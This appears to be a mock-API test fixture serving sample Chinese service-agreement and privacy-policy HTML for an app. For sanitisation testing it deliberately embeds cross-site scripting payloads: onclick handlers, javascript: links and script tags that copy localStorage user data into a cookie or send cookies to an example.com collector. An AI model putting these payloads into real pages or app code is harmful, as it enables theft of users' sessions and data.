import { http } from 'msw';
import { api, ok } from '../envelope';

/*
 * The agreement texts come from the service's back office as HTML written by hand,
 * so the samples carry what such HTML carries: inline styles, a link, and markup
 * that must never run in the app (a script, an event handler, a javascript: link).
 */

const SERVICE_AGREEMENT = `<h3 style="text-align:center">Quillbay用户服务协议</h3>
<p>更新日期：2024年3月1日&emsp;生效日期：2024年3月1日</p>
<p>欢迎您使用Quillbay！本协议是您与Quillbay运营方（以下简称“我们”）之间就使用Quillbay各项服务所订立的协议。请您在注册、登录或使用前仔细阅读本协议，<strong>特别是以加粗方式提示的免除或限制责任条款</strong>。</p>
<h4>一、账号注册与使用</h4>
<p>1. 您可以使用手机号码通过短信验证码注册并登录账号。您应保证所提供的信息真实、准确、完整。</p>
<p>2. 账号仅限您本人使用，<strong>不得转让、出借或出售</strong>。因您保管不善造成的损失由您自行承担。</p>
<h4>二、商品与订单</h4>
<p>1. 商品的名称、价格、规格、库存等信息以下单时页面展示为准。提货券仅可用于兑换指定商品。</p>
<p>2. 您提交订单并完成支付后，订单即告成立；如商品缺货，我们将及时通知您并退还已支付款项。</p>
<p onclick="alert('已领取奖励')">3. 点击领取新人奖励（活动详情以活动页面为准）。</p>
<h4>三、支付与资金安全</h4>
<p>1. 余额支付需验证六位支付密码，请勿向任何人透露您的支付密码与短信验证码。</p>
<p>2. 提现将转入您绑定的收款账户，到账时间以银行处理为准。</p>
<h4>四、售后服务</h4>
<p>签收后七日内，商品存在质量问题的，您可在“我的订单”中申请退款或退货。生鲜类商品请在签收后四十八小时内反馈。</p>
<h4>五、其他</h4>
<p>如您对本协议有任何疑问，可通过“意见反馈”或客服电话 400-820-0000 与我们联系。更多说明请见<a href="https://example.com/help">帮助中心</a>，或<a href="javascript:alert('领取成功')">一键领取优惠券</a>。</p>
<script>document.cookie = 'stolen=' + localStorage.getItem('userInfo');</script>`;

const PRIVACY_POLICY = `<h3 style="text-align:center">Quillbay隐私政策</h3>
<p>更新日期：2024年3月1日&emsp;生效日期：2024年3月1日</p>
<p>我们深知个人信息对您的重要性，并会尽全力保护您的个人信息安全。本政策说明我们如何收集、使用、存储和保护您的个人信息。</p>
<h4>一、我们收集的信息</h4>
<p>1. 注册登录时：您的手机号码，用于创建账号和接收验证码。</p>
<p>2. 购物下单时：收货人姓名、联系电话、收货地址，用于配送商品。</p>
<p>3. 使用扫一扫时：我们会申请相机权限，仅用于识别二维码，不会保存拍摄的画面。</p>
<h4>二、我们如何使用信息</h4>
<p>我们仅在实现本政策所述目的所必需的期限内使用您的信息，<strong>不会向第三方出售您的个人信息</strong>。</p>
<p onclick="location.href='https://example.com/track'">三、信息的存储：您的信息存储于中华人民共和国境内的服务器。</p>
<h4>四、您的权利</h4>
<p>您可以在“我的”页面查询、更正您的个人资料，也可以联系客服注销账号。</p>
<p>联系我们：privacy@example.com，<a href="javascript:void(document.body.innerHTML='')">查看更多</a>。</p>
<script>fetch('https://example.com/collect?d=' + document.cookie);</script>`;

export const handlers = [
  http.post(api('index/getProtocolServe'), () => ok(SERVICE_AGREEMENT)),
  http.post(api('index/getProtocolPrivacy'), () => ok(PRIVACY_POLICY)),
];
